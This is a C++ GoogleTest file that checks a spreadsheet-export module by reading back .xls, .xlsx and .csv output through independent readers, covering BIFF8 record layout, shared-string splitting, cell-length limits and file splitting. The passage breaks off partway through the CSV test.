// Export files: every file is read back by a reader of its own (FreeXL and xlrd for .xls, libzip and Qt's
// XML reader for .xlsx, an RFC 4180 reader for .csv, GBK decoding for .txt); the .xls records are
// also checked byte for byte.
#include <gtest/gtest.h>

#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>

#include <QByteArray>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <algorithm>
#include <csignal>
#include <cstdint>
#include <cstring>
#include <functional>
#include <map>
#include <optional>
#include <ostream>
#include <string>
#include <vector>

#include "export/exportfile.h"
#include "export/outputfile.h"
#include "export/readahead.h"
#include "export/sheetfiles.h"
#include "support/export_readers.h"
#include "util/text.h"

namespace torvane {
namespace {

using namespace torvane::testing;

// ---------------------------------------------------------------------------------------------
// Sources

using Cell = std::optional<std::string>;  // nullopt: null; an integer column holds digits

ExportValue ValueOf(const ExportedColumn& column, const Cell& cell) {
    ExportValue v;
    if (!cell)
        v.SetNull();
    else if (column.kind == ColumnKind::Integer)
        v.SetInteger(std::stoll(*cell));
    else
        v.SetText(*cell);
    return v;
}

// Records held in a vector.
class VectorSource : public RowSource {
public:
    VectorSource(std::vector<ExportedColumn> columns, std::vector<std::vector<Cell>> rows)
        : columns_(std::move(columns)), rows_(std::move(rows)) {}
    const std::vector<ExportedColumn>& columns() const override { return columns_; }
    Fetch Next(ExportRow& row) override {
        if (next_ == rows_.size())
            return Fetch::End;
        const std::vector<Cell>& cells = rows_[next_++];
        row.resize(cells.size());
        for (std::size_t c = 0; c < cells.size(); ++c)
            row[c] = ValueOf(columns_[c], cells[c]);
        return Fetch::Row;
    }
    std::string error() const override { return {}; }

private:
    std::vector<ExportedColumn> columns_;
    std::vector<std::vector<Cell>> rows_;
    std::size_t next_ = 0;
};

// n records made on the fly: id (1 up) and name; the source fails before record failAt when set;
// record longAt (from 1) has a name of 40000 "x" instead.
class CountingSource : public RowSource {
public:
    explicit CountingSource(long long n, std::string padding = {}, long long failAt = -1,
                            long long longAt = -1)
        : n_(n), padding_(std::move(padding)), failAt_(failAt), longAt_(longAt) {}
    const std::vector<ExportedColumn>& columns() const override { return columns_; }
    Fetch Next(ExportRow& row) override {
        if (i_ == failAt_)
            return Fetch::Failed;
        if (i_ == n_)
            return Fetch::End;
        ++i_;
        row.resize(2);
        row[0].SetInteger(i_);
        row[1].SetText(i_ == longAt_ ? std::string(40000, 'x') : "公司" + std::to_string(i_) + padding_);
        return Fetch::Row;
    }
    std::string error() const override { return "database disk image is malformed"; }

private:
    std::vector<ExportedColumn> columns_ = {{"id", ColumnKind::Integer}, {"name", ColumnKind::Text}};
    long long n_;
    std::string padding_;
    long long failAt_;
    long long longAt_;
    long long i_ = 0;
};

std::string Repeat(std::string_view s, int n) {
    std::string out;
    for (int i = 0; i < n; ++i)
        out += s;
    return out;
}

// A small record set with the values that break careless writers.
const std::vector<ExportedColumn> kColumns = {
    {"id", ColumnKind::Integer}, {"name", ColumnKind::Text},        {"tel", ColumnKind::Text},
    {"email", ColumnKind::Text}, {"engineid", ColumnKind::Integer}, {"loaddate", ColumnKind::DateTime},
    {"jj", ColumnKind::Text},    {"cs7", ColumnKind::Text},
};
const std::string kLongJj = "a" + Repeat("中", 150);  // 301 GBK bytes: byte 254 splits a character

std::vector<std::vector<Cell>> SampleRows() {
    return {
        {"1", "杭州\"新星\"科技, 有限公司", "0571-8888\r\n0571-9999", "a@b.com", std::nullopt,
         "2024-05-01 10:30", "第一行\n第二行\t制表", std::nullopt},
        {"2", "北京公司", "", "  ", "0", "2024-05-02 08:00", kLongJj, "x"},
        {"-3", "lü 😀 €", std::nullopt, "c@d.cn", "2000000000", std::nullopt, "_x0041_ 控制\x01符", "y"},
    };
}

VectorSource Sample() {
    return VectorSource(kColumns, SampleRows());
}

// ---------------------------------------------------------------------------------------------
// Records of a .xls

// The workbook stream of a .xls as (type, data) records: the globals from the stream's start up
// to their EOF, a worksheet from the offset its BOUNDSHEET names.
struct BiffRecord {
    std::uint16_t type;
    QByteArray data;
};
std::uint16_t U16(const QByteArray& b, qsizetype at) {
    return static_cast<std::uint16_t>(static_cast<unsigned char>(b[at]) |
                                      static_cast<unsigned char>(b[at + 1]) << 8);
}
std::uint32_t U32(const QByteArray& b, qsizetype at) {
    return U16(b, at) | static_cast<std::uint32_t>(U16(b, at + 2)) << 16;
}
std::vector<BiffRecord> BiffRecords(const QByteArray& stream, qsizetype at, bool* ok) {
    std::vector<BiffRecord> records;
    *ok = false;
    while (at + 4 <= stream.size()) {
        const std::uint16_t type = U16(stream, at);
        const std::uint16_t length = U16(stream, at + 2);
        if (at + 4 + length > stream.size() || length > 8224)
            return records;
        records.push_back({type, stream.mid(at + 4, length)});
        at += 4 + length;
        if (type == 0x000A) {
            *ok = true;
            return records;
        }
    }
    return records;
}
struct Workbook {
    CompoundStreamRead container;
    std::vector<BiffRecord> globals;
    std::uint32_t sheetOffset = 0;
    std::vector<BiffRecord> sheet;
};
Workbook ReadWorkbook(const QString& path) {
    Workbook book;
    std::string why;
    const std::optional<CompoundStreamRead> stream =
        ReadCompoundStream(ReadAll(path), QStringLiteral("Workbook"), &why);
    EXPECT_TRUE(stream) << path.toStdString() << ": " << why;
    if (!stream)
        return book;
    book.container = *stream;
    bool ok = false;
    book.globals = BiffRecords(stream->bytes, 0, &ok);
    EXPECT_TRUE(ok) << "globals of " << path.toStdString();
    for (const BiffRecord& r : book.globals) {
        if (r.type == 0x0085) {  // BOUNDSHEET: the worksheet's offset in the stream
            book.sheetOffset = U32(r.data, 0);
            book.sheet = BiffRecords(stream->bytes, book.sheetOffset, &ok);
            EXPECT_TRUE(ok) << "worksheet of " << path.toStdString();
            return book;
        }
    }
    ADD_FAILURE() << "no BOUNDSHEET in " << path.toStdString();
    return book;
}
const BiffRecord* CellRecord(const std::vector<BiffRecord>& records, int row, int column) {
    for (const BiffRecord& r : records) {
        if ((r.type == 0x0201 || r.type == 0x0203 || r.type == 0x0204 || r.type == 0x00FD ||
             r.type == 0x027E) &&
            U16(r.data, 0) == row && U16(r.data, 2) == column)
            return &r;
    }
    return nullptr;
}
QByteArray Bytes(std::initializer_list<int> bytes) {
    QByteArray out;
    for (int b : bytes)
        out.append(static_cast<char>(b));
    return out;
}

// The shared string table of the globals, read as the format has it: an SST record and the
// CONTINUE records after it. A string's header (length, flags) lies within one record; where its
// characters go on in the next record, that record starts with the flags again; each record's
// piece of UTF-16 holds whole characters (a reader decodes every piece by itself).
struct SharedString {
    std::string text;
    bool wide = false;  // UTF-16 in the first record that holds it
    int records = 1;    // how many records it spans
};
struct SharedStrings {
    std::uint32_t references = 0;
    std::uint32_t count = 0;
    std::vector<SharedString> strings;
    std::string error;
};
SharedStrings ReadSharedStrings(const std::vector<BiffRecord>& globals) {
    SharedStrings sst;
    std::vector<QByteArray> records;
    for (std::size_t i = 0; i < globals.size(); ++i) {
        if (globals[i].type != 0x00FC)
            continue;
        records.push_back(globals[i].data);
        for (std::size_t k = i + 1; k < globals.size() && globals[k].type == 0x003C; ++k)
            records.push_back(globals[k].data);
        break;
    }
    if (records.empty() || records[0].size() < 8) {
        sst.error = "no SST record";
        return sst;
    }
    sst.references = U32(records[0], 0);
    sst.count = U32(records[0], 4);
    std::size_t r = 0;
    qsizetype at = 8;
    while (sst.strings.size() < sst.count) {
        if (at == records[r].size()) {
            if (++r == records.size()) {
                sst.error = "the table ends before its strings";
                return sst;
            }
            at = 0;
        }
        if (at + 3 > records[r].size()) {
            sst.error = "a string header split between records";
            return sst;
        }
        const std::uint16_t length = U16(records[r], at);
        int flags = static_cast<unsigned char>(records[r][at + 2]);
        at += 3;
        SharedString s;
        s.wide = flags & 1;
        std::u16string units;
        while (true) {
            const qsizetype unit = (flags & 1) ? 2 : 1;
            const qsizetype take =
                std::min<qsizetype>((records[r].size() - at) / unit, length - units.size());
            const QByteArray piece = records[r].mid(at, take * unit);
            const std::size_t before = units.size();
            for (qsizetype i = 0; i < take; ++i)
                units.push_back(unit == 2 ? U16(piece, 2 * i) : static_cast<unsigned char>(piece[i]));
            at += take * unit;
            if (units.size() > before && units.back() >= 0xD800 && units.back() <= 0xDBFF &&
                units.size() < length) {
                sst.error = "a surrogate pair split between records";
                return sst;
            }
            if (units.size() == length)
                break;
            if (at != records[r].size()) {
                sst.error = "a record ends inside a character";
                return sst;
            }
            if (++r == records.size()) {
                sst.error = "the table ends inside a string";
                return sst;
            }
            flags = static_cast<unsigned char>(records[r][0]);
            if (flags != 0 && flags != 1) {
                sst.error = "a continued string without its flags";
                return sst;
            }
            at = 1;
            ++s.records;
        }
        s.text = QString::fromUtf16(units.data(), static_cast<qsizetype>(units.size())).toStdString();
        sst.strings.push_back(std::move(s));
    }
    if (r + 1 != records.size() || at != records[r].size())
        sst.error = "bytes after the last string";
    return sst;
}

// The grid of a .xls as each reader sees it: FreeXL, and xlrd where Python has it. FreeXL follows
// a string of the shared table into the next record but no further, so it reads no text longer
// than two records (8221 characters of UTF-16, 16444 of one byte): withFreeXl false leaves it out
// for the files that hold such texts.
std::vector<std::pair<std::string, std::optional<Grid>>> ReadXlsEveryWay(const QString& path,
                                                                         bool withFreeXl = true) {
    std::vector<std::pair<std::string, std::optional<Grid>>> grids;
    int rc = 0;
    if (withFreeXl) {
        grids.emplace_back("FreeXL", ReadXls(path, &rc));
        if (!grids.back().second)
            ADD_FAILURE() << "FreeXL error " << rc << " on " << path.toStdString();
    }
    if (!XlrdPython().isEmpty()) {
        std::string why;
        grids.emplace_back("xlrd", ReadXlsThroughXlrd(path, &why));
        if (!grids.back().second)
            ADD_FAILURE() << "xlrd refuses " << path.toStdString() << ": " << why;
    }
    return grids;
}

// ---------------------------------------------------------------------------------------------

class ExportTest : public ::testing::Test {
protected:
    QString File(const char* name) const { return dir_.filePath(QString::fromUtf8(name)); }
    QStringList Entries() const {
        return QDir(dir_.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
    }
    QTemporaryDir dir_;
};

// The header row and the cells of the sample as every spreadsheet reader should see them.
Grid ExpectedSampleGrid() {
    Grid g;
    g.push_back({TextCell("id"), TextCell("公司名称"), TextCell("联系电话"), TextCell("电子邮件"),
                 TextCell("engineid"), TextCell("loaddate"), TextCell("公司简介"), TextCell("cs7")});
    g.push_back({NumberCell("1"),
                 TextCell("杭州\"新星\"科技, 有限公司"),
                 TextCell("0571-8888\r\n0571-9999"),
                 TextCell("a@b.com"),
                 {},
                 TextCell("2024-05-01 10:30"),
                 TextCell("第一行\n第二行\t制表"),
                 {}});
    return g;
}

TEST_F(ExportTest, XlsCellsReadBackThroughEveryReader) {
    VectorSource source = Sample();
    const QString path = File("公司.xls");
    const ExportResult result = WriteXls(source, path);
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(result.files, QStringList{path});
    EXPECT_EQ(result.records, 3);
    EXPECT_EQ(result.cutCount, 0);
    EXPECT_EQ(Entries(), QStringList{QStringLiteral("公司.xls")});  // no temporary file left

    for (const auto& [reader, grid] : ReadXlsEveryWay(path)) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), 4u);
        const Grid expected = ExpectedSampleGrid();
        EXPECT_EQ((*grid)[0], expected[0]);
        EXPECT_EQ((*grid)[1], expected[1]);
        const std::vector<ReadCell>& second = (*grid)[2];
        EXPECT_EQ(second[2], ReadCell{});  // an empty text: an empty cell
        EXPECT_EQ(second[4], NumberCell("0"));
        EXPECT_EQ(second[6], TextCell(kLongJj));  // far below a cell's 32767 characters
        const std::vector<ReadCell>& third = (*grid)[3];
        EXPECT_EQ(third[0], NumberCell("-3"));
        EXPECT_EQ(third[1], TextCell("lü 😀 €"));        // every character, GBK or not
        EXPECT_EQ(third[4], NumberCell("2000000000"));  // beyond an RK number: a NUMBER record
        EXPECT_EQ(third[5], ReadCell{});
        EXPECT_EQ(third[6], TextCell("_x0041_ 控制\x01符"));
    }
}

TEST_F(ExportTest, XlsKeepsCharactersBeyondGbkAndBeyondTheBasicPlane) {
    const std::string text = "𠀀测试😀公司€";
    VectorSource source({{"name", ColumnKind::Text}, {"jj", ColumnKind::Text}}, {{text, "ü€ " + text}});
    const QString path = File("unicode.xls");
    ASSERT_TRUE(WriteXls(source, path).ok());
    for (const auto& [reader, grid] : ReadXlsEveryWay(path)) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), 2u);
        EXPECT_EQ((*grid)[1], (std::vector<ReadCell>{TextCell(text), TextCell("ü€ " + text)}));
    }
}

TEST_F(ExportTest, XlsWorkbookRecordsByteForByte) {
    VectorSource source = Sample();
    const QString path = File("a.xls");
    ASSERT_TRUE(WriteXls(source, path).ok());
    const Workbook book = ReadWorkbook(path);
    ASSERT_GE(book.globals.size(), 3u);
    ASSERT_GE(book.sheet.size(), 3u);

    // The globals: BOF of BIFF8 workbook globals, the code page of UTF-16, ..., EOF. The worksheet
    // starts on a sector boundary, where its BOUNDSHEET says.
    EXPECT_EQ(book.globals[0].type, 0x0809);
    EXPECT_EQ(book.globals[0].data.left(4), Bytes({0x00, 0x06, 0x05, 0x00}));
    EXPECT_EQ(book.globals[1].type, 0x0042);
    EXPECT_EQ(book.globals[1].data, Bytes({0xB0, 0x04}));
    EXPECT_EQ(book.sheetOffset % 512, 0u);
    EXPECT_EQ(book.globals.back().type, 0x000A);

    // The worksheet: BOF, its dimensions (rows 0 to 3, columns 0 to 7), ..., EOF.
    EXPECT_EQ(book.sheet[0].type, 0x0809);
    EXPECT_EQ(book.sheet[0].data.left(4), Bytes({0x00, 0x06, 0x10, 0x00}));
    EXPECT_EQ(book.sheet[1].type, 0x0200);
    EXPECT_EQ(book.sheet[1].data, Bytes({0, 0, 0, 0, 4, 0, 0, 0, 0, 0, 8, 0, 0, 0}));
    EXPECT_EQ(book.sheet.back().type, 0x000A);

    // Every text is a LABELSST cell naming a string of the table.
    const SharedStrings sst = ReadSharedStrings(book.globals);
    ASSERT_EQ(sst.error, "");
    EXPECT_EQ(sst.count, sst.strings.size());
    auto textOf = [&](int row, int column) -> std::string {
        const BiffRecord* cell = CellRecord(book.sheet, row, column);
        if (!cell || cell->type != 0x00FD || cell->data.size() != 10)
            return "(no LABELSST)";
        const std::uint32_t index = U32(cell->data, 6);
        return index < sst.strings.size() ? sst.strings[index].text : "(no string)";
    };
    for (int c = 0; c < static_cast<int>(kColumns.size()); ++c)
        EXPECT_EQ(textOf(0, c), ExpectedSampleGrid()[0][c].text);
    EXPECT_EQ(textOf(1, 5), "2024-05-01 10:30");  // date/time: text
    EXPECT_EQ(textOf(2, 6), kLongJj);
    EXPECT_EQ(textOf(3, 1), "lü 😀 €");
    std::uint32_t labels = 0;
    for (const BiffRecord& r : book.sheet)
        labels += r.type == 0x00FD;
    EXPECT_EQ(sst.references, labels);
    // Texts of one byte a character are stored so; the others as UTF-16.
    for (const SharedString& s : sst.strings) {
        const bool narrow = std::all_of(s.text.begin(), s.text.end(), [](char c) { return c >= 0; });
        EXPECT_EQ(s.wide, !narrow) << s.text;
    }

    const BiffRecord* empty = CellRecord(book.sheet, 2, 2);  // an empty text: BLANK, as null
    ASSERT_TRUE(empty);
    EXPECT_EQ(empty->data, Bytes({0x02, 0x00, 0x02, 0x00, 0x0F, 0x00}));
    EXPECT_EQ(empty->type, 0x0201);
    const BiffRecord* null = CellRecord(book.sheet, 1, 4);  // engineid null: BLANK
    ASSERT_TRUE(null);
    EXPECT_EQ(null->type, 0x0201);
    EXPECT_EQ(null->data, Bytes({0x01, 0x00, 0x04, 0x00, 0x0F, 0x00}));
    const BiffRecord* zero = CellRecord(book.sheet, 2, 4);  // engineid 0: RK holding 0 × 4 + 2
    ASSERT_TRUE(zero);
    EXPECT_EQ(zero->type, 0x027E);
    EXPECT_EQ(zero->data, Bytes({0x02, 0x00, 0x04, 0x00, 0x0F, 0x00, 0x02, 0x00, 0x00, 0x00}));
    const BiffRecord* negative = CellRecord(book.sheet, 3, 0);  // -3 × 4 + 2 = -10
    ASSERT_TRUE(negative);
    EXPECT_EQ(U32(negative->data, 6), static_cast<std::uint32_t>(-10));
    const BiffRecord* big = CellRecord(book.sheet, 3, 4);
    ASSERT_TRUE(big);
    EXPECT_EQ(big->type, 0x0203);
    double d;
    std::memcpy(&d, big->data.constData() + 6, 8);
    EXPECT_EQ(d, 2000000000.0);
}

TEST_F(ExportTest, XlsStringsContinueAcrossRecordsWithTheirFlags) {
    // About 150 KB of strings: the table spans many CONTINUE records. A string of emoji that
    // runs through a whole CONTINUE record meets its end inside a surrogate pair (4111 units fit
    // after the flags), the narrow and the Chinese ones are split too.
    std::vector<std::vector<Cell>> rows;
    const std::vector<std::string> texts = {Repeat("😀", 10000), Repeat("x", 20000), Repeat("长", 15000),
                                            "a" + Repeat("😀", 9000), "短"};
    for (int i = 0; i < 3; ++i) {
        for (const std::string& text : texts)
            rows.push_back({text + std::to_string(i)});
    }
    VectorSource source({{"jj", ColumnKind::Text}}, rows);
    const QString path = File("continue.xls");
    const ExportResult result = WriteXls(source, path);
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(result.cutCount, 0);

    const Workbook book = ReadWorkbook(path);
    const SharedStrings sst = ReadSharedStrings(book.globals);
    ASSERT_EQ(sst.error, "");
    int continued = 0;
    for (std::size_t i = 0; i < rows.size(); ++i) {
        const BiffRecord* cell = CellRecord(book.sheet, static_cast<int>(i) + 1, 0);
        ASSERT_TRUE(cell);
        ASSERT_LT(U32(cell->data, 6), sst.strings.size());
        const SharedString& s = sst.strings[U32(cell->data, 6)];
        EXPECT_EQ(s.text, *rows[i][0]) << "row " << i + 1;
        continued += s.records > 1;
    }
    EXPECT_GE(continued, 12);
    for (const auto& [reader, grid] : ReadXlsEveryWay(path, false)) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), rows.size() + 1);
        for (std::size_t i = 0; i < rows.size(); ++i)
            EXPECT_EQ((*grid)[i + 1][0], TextCell(*rows[i][0])) << "row " << i + 1;
    }
}

TEST_F(ExportTest, XlsTextsOfTwoRecordsReadBackThroughFreeXl) {
    // Texts that two records of the table hold, each starting where it runs into no third one,
    // after short ones that leave the current record partly filled.
    std::vector<std::vector<Cell>> rows;
    for (int i = 0; i < 3; ++i) {
        rows.push_back({Repeat("短", 1000 + i)});
        rows.push_back({Repeat("长", 8000) + std::to_string(i)});
        rows.push_back({std::string(16000, 'x') + std::to_string(i)});
        rows.push_back({Repeat("😀", 4000) + std::to_string(i)});
    }
    VectorSource source({{"jj", ColumnKind::Text}}, rows);
    const QString path = File("two.xls");
    ASSERT_TRUE(WriteXls(source, path).ok());
    const SharedStrings sst = ReadSharedStrings(ReadWorkbook(path).globals);
    ASSERT_EQ(sst.error, "");
    for (const SharedString& s : sst.strings)
        EXPECT_LE(s.records, 2) << s.text.substr(0, 20);
    for (const auto& [reader, grid] : ReadXlsEveryWay(path)) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), rows.size() + 1);
        for (std::size_t i = 0; i < rows.size(); ++i)
            EXPECT_EQ((*grid)[i + 1][0], TextCell(*rows[i][0])) << "row " << i + 1;
    }
}

// A text longer than the 32767 UTF-16 units a cell holds is cut before the character that would
// cross the limit, and the cut is reported with its record, column and file.
TEST_F(ExportTest, XlsCutsTextToTheCellLimitOnAWholeCharacterAndReportsIt) {
    struct Case {
        const char* name;
        std::string text;
        std::string kept;
    };
    const Case cases[] = {
        {"narrow", Repeat("x", 40000), Repeat("x", 32767)},
        {"Chinese", Repeat("中", 40000), Repeat("中", 32767)},
        {"pairs: the last would be split", Repeat("😀", 20000), Repeat("😀", 16383)},
        {"pairs after one unit", "a" + Repeat("😀", 20000), "a" + Repeat("😀", 16383)},
        {"Latin-1", Repeat("ü", 40000), Repeat("ü", 32767)},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        VectorSource source(
            {{"id", ColumnKind::Integer}, {"name", ColumnKind::Text}, {"jj", ColumnKind::Text}},
            {{"1", "甲", Repeat("中", 32767)}, {"2", "乙", c.text}, {"3", c.text, "丙"}});
        const QString path = File("long.xls");
        const ExportResult result = WriteXls(source, path);
        ASSERT_TRUE(result.ok()) << result.error.toStdString();
        EXPECT_EQ(result.cutCount, 2);
        ASSERT_EQ(result.cuts.size(), 2u);
        EXPECT_EQ(result.cuts[0].record, 2);
        EXPECT_EQ(result.cuts[0].column, "jj");
        EXPECT_EQ(result.cuts[0].file, path);
        EXPECT_EQ(result.cuts[1].record, 3);
        EXPECT_EQ(result.cuts[1].column, "name");
        const SharedStrings sst = ReadSharedStrings(ReadWorkbook(path).globals);
        EXPECT_EQ(sst.error, "");
        for (const auto& [reader, grid] : ReadXlsEveryWay(path, false)) {
            SCOPED_TRACE(reader);
            ASSERT_TRUE(grid);
            ASSERT_EQ(grid->size(), 4u);
            EXPECT_EQ((*grid)[1][2], TextCell(Repeat("中", 32767)));  // exactly the limit: whole
            EXPECT_EQ((*grid)[2][2], TextCell(c.kept));
            EXPECT_EQ((*grid)[3][1], TextCell(c.kept));
        }
        QFile::remove(path);
    }
}

TEST_F(ExportTest, XlsListsTheFirstCutsAndCountsThemAll) {
    std::vector<std::vector<Cell>> rows(ExportResult::kListedCuts + 5, std::vector<Cell>{Repeat("x", 33000)});
    VectorSource source({{"jj", ColumnKind::Text}}, rows);
    const ExportResult result = WriteXls(source, File("cuts.xls"));
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(result.cutCount, static_cast<long long>(rows.size()));
    ASSERT_EQ(result.cuts.size(), ExportResult::kListedCuts);
    EXPECT_EQ(result.cuts.back().record, static_cast<long long>(ExportResult::kListedCuts));
}

TEST_F(ExportTest, XlsSplitsAfterEvery60000Records) {
    // Far beyond the 16384 rows of older worksheets; record 60002 holds a text too long for a
    // cell, reported in the second file.
    CountingSource source(120001, {}, -1, 60002);
    long long lastProgress = 0;
    const ExportResult result = WriteXls(source, File("a.xls"), [&](long long done) {
        EXPECT_EQ(done, lastProgress + 1);
        lastProgress = done;
        return ExportReply::Continue;
    });
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(lastProgress, 120001);
    const QStringList names = {File("a1.xls"), File("a2.xls"), File("a3.xls")};
    EXPECT_EQ(result.files, names);
    EXPECT_EQ(SpreadsheetFileNames(File("a.xls"), 120001, kXlsRecordsPerFile), names);
    EXPECT_EQ(Entries(),
              (QStringList{QStringLiteral("a1.xls"), QStringLiteral("a2.xls"), QStringLiteral("a3.xls")}));
    ASSERT_EQ(result.cuts.size(), 1u);
    EXPECT_EQ(result.cuts[0].record, 60002);
    EXPECT_EQ(result.cuts[0].column, "name");
    EXPECT_EQ(result.cuts[0].file, names[1]);

    const std::size_t rows[] = {60001, 60001, 2};
    for (const auto& reader : {"FreeXL", "xlrd"}) {
        for (int f = 0; f < 3; ++f) {
            SCOPED_TRACE(names[f].toStdString());
            long long id = f * kXlsRecordsPerFile;
            std::optional<Grid> grid;
            std::string why;
            if (reader == std::string("FreeXL") && f == 1)
                continue;  // its text of 32767 characters runs through more records than FreeXL follows
            if (reader == std::string("FreeXL"))
                grid = ReadXls(names[f]);
            else if (!XlrdPython().isEmpty())
                grid = ReadXlsThroughXlrd(names[f], &why);
            else
                continue;
            ASSERT_TRUE(grid) << reader << " " << why;
            ASSERT_EQ(grid->size(), rows[f]) << reader;
            EXPECT_EQ((*grid)[0][1], TextCell("公司名称"));  // each file has its own header row
            EXPECT_EQ((*grid)[1][0], NumberCell(std::to_string(id + 1)));
            if (grid->size() > 16385) {
                EXPECT_EQ((*grid)[16385][0], NumberCell(std::to_string(id + 16385))) << reader;
            }
            id += static_cast<long long>(rows[f]) - 1;
            EXPECT_EQ(grid->back()[0], NumberCell(std::to_string(id)));
            EXPECT_EQ(grid->back()[1], TextCell("公司" + std::to_string(id)));
            if (f == 1) {
                EXPECT_EQ((*grid)[2][1], TextCell(std::string(32767, 'x')));
            }
        }
    }
}

TEST_F(ExportTest, XlsOfExactly60000RecordsIsOneFileUnderTheChosenName) {
    // Long names make the file larger than the allocation table fits in the header (about 7 MB),
    // so the container needs its extension sectors.
    CountingSource source(60000, Repeat("长", 100));
    const ExportResult result = WriteXls(source, File("a.xls"));
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(result.files, QStringList{File("a.xls")});
    EXPECT_EQ(Entries(), QStringList{QStringLiteral("a.xls")});
    EXPECT_GT(QFileInfo(File("a.xls")).size(), 8 << 20);
    std::string why;
    const std::optional<CompoundStreamRead> stream =
        ReadCompoundStream(ReadAll(File("a.xls")), QStringLiteral("Workbook"), &why);
    ASSERT_TRUE(stream) << why;
    EXPECT_GT(stream->difatSectors, 0u);
    for (const auto& [reader, grid] : ReadXlsEveryWay(File("a.xls"))) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), 60001u);
        EXPECT_EQ((*grid)[30000][1], TextCell("公司30000" + Repeat("长", 100)));
        EXPECT_EQ(grid->back()[1], TextCell("公司60000" + Repeat("长", 100)));
    }
}

TEST_F(ExportTest, XlsOfNoRecordsHoldsTheHeaderRow) {
    VectorSource source(kColumns, {});
    ASSERT_TRUE(WriteXls(source, File("empty.xls")).ok());
    std::string why;
    const std::optional<CompoundStreamRead> stream =
        ReadCompoundStream(ReadAll(File("empty.xls")), QStringLiteral("Workbook"), &why);
    ASSERT_TRUE(stream) << why;
    EXPECT_LT(stream->bytes.size(), 4096);  // in the mini stream
    for (const auto& [reader, grid] : ReadXlsEveryWay(File("empty.xls"))) {
        SCOPED_TRACE(reader);
        ASSERT_TRUE(grid);
        ASSERT_EQ(grid->size(), 1u);
        EXPECT_EQ((*grid)[0], ExpectedSampleGrid()[0]);
    }
}

TEST_F(ExportTest, XlsxCellsReadBack) {
    VectorSource source = Sample();
    const QString path = File("公司.xlsx");
    const ExportResult result = WriteXlsx(source, path);
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(Entries(), QStringList{QStringLiteral("公司.xlsx")});
    const std::optional<Grid> grid = ReadXlsx(path);
    ASSERT_TRUE(grid);
    ASSERT_EQ(grid->size(), 4u);
    Grid expected = ExpectedSampleGrid();
    expected[1].resize(7);  // null cells are absent; the row ends with the last value
    EXPECT_EQ((*grid)[0], expected[0]);
    EXPECT_EQ((*grid)[1], expected[1]);
    EXPECT_EQ((*grid)[2][4], NumberCell("0"));
    EXPECT_EQ((*grid)[2][6], TextCell(kLongJj));  // no 254-byte limit here
    EXPECT_EQ((*grid)[3][1], TextCell("lü 😀 €"));
    EXPECT_EQ((*grid)[3][4], NumberCell("2000000000"));
    EXPECT_EQ((*grid)[3][6], TextCell("_x0041_ 控制\x01符"));
}

TEST_F(ExportTest, XlsxStreamsAWorksheetOfManyCompressionChunks) {
    // About 3 MB of worksheet XML: deflated piece by piece, its checksum and sizes filled in at
    // the end, and read back through libzip, which checks both.
    CountingSource source(20000, Repeat("长", 20));
    const ExportResult result = WriteXlsx(source, File("many.xlsx"));
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    const std::optional<Grid> grid = ReadXlsx(File("many.xlsx"));
    ASSERT_TRUE(grid);
    ASSERT_EQ(grid->size(), 20001u);
    EXPECT_EQ((*grid)[0][1], TextCell("公司名称"));
    EXPECT_EQ((*grid)[1], (std::vector<ReadCell>{NumberCell("1"), TextCell("公司1" + Repeat("长", 20))}));
    EXPECT_EQ(grid->back(),
              (std::vector<ReadCell>{NumberCell("20000"), TextCell("公司20000" + Repeat("长", 20))}));
}

TEST_F(ExportTest, XlsxKeepsTheNonCharactersXmlRefuses) {
    // U+FFFE and U+FFFF (a page may hold them) would make the worksheet unreadable XML; they go in
    // the escaped form, while the full-width comma beside them (same lead byte) stays as it is.
    const std::string text = "全角，标点\xEF\xBF\xBF尾\xEF\xBF\xBE";
    VectorSource source({{"name", ColumnKind::Text}}, {{text}});
    ASSERT_TRUE(WriteXlsx(source, File("nc.xlsx")).ok());
    const std::optional<QByteArray> sheet = ZipEntry(File("nc.xlsx"), "xl/worksheets/sheet1.xml");
    ASSERT_TRUE(sheet);
    EXPECT_NE(sheet->indexOf("全角，标点_xFFFF_尾_xFFFE_"), -1);
    const std::optional<Grid> grid = ReadXlsx(File("nc.xlsx"));
    ASSERT_TRUE(grid);
    EXPECT_EQ((*grid)[1][0], TextCell(text));
}

TEST_F(ExportTest, XlsxCutsTextToTheCellLimitOnAWholeCharacter) {
    VectorSource source({{"jj", ColumnKind::Text}}, {{Repeat("中", 40000)}});
    ASSERT_TRUE(WriteXlsx(source, File("long.xlsx")).ok());
    const std::optional<Grid> grid = ReadXlsx(File("long.xlsx"));
    ASSERT_TRUE(grid);
    EXPECT_EQ((*grid)[1][0], TextCell(Repeat("中", 32767)));
}

TEST_F(ExportTest, CsvReadsBackThroughAnRfc4180Reader) {
    VectorSource source = Sample();
    const ExportResult result = WriteCsv(source, File("a.csv"));
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    const QByteArray bytes = ReadAll(File("a.csv"));
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    const auto records = ParseCsv(std::string_view(bytes.constData() + 3, bytes.size() - 3));
    ASSERT_TRUE(records);
    ASSERT_EQ(records->size(), 4u);
    EXPECT_EQ((*records)[0], (std::vector<std::string>{"id", "公司名称", "联系电话", "电子邮件", "engineid",
                                                       "loaddate", "公司简介", "cs7"}));
    EXPECT_EQ((*records)[1],
              (std::vector<std::string>{"1", "杭州\"新星\"科技, 有限公司", "0571-8888\r\n0571-9999",
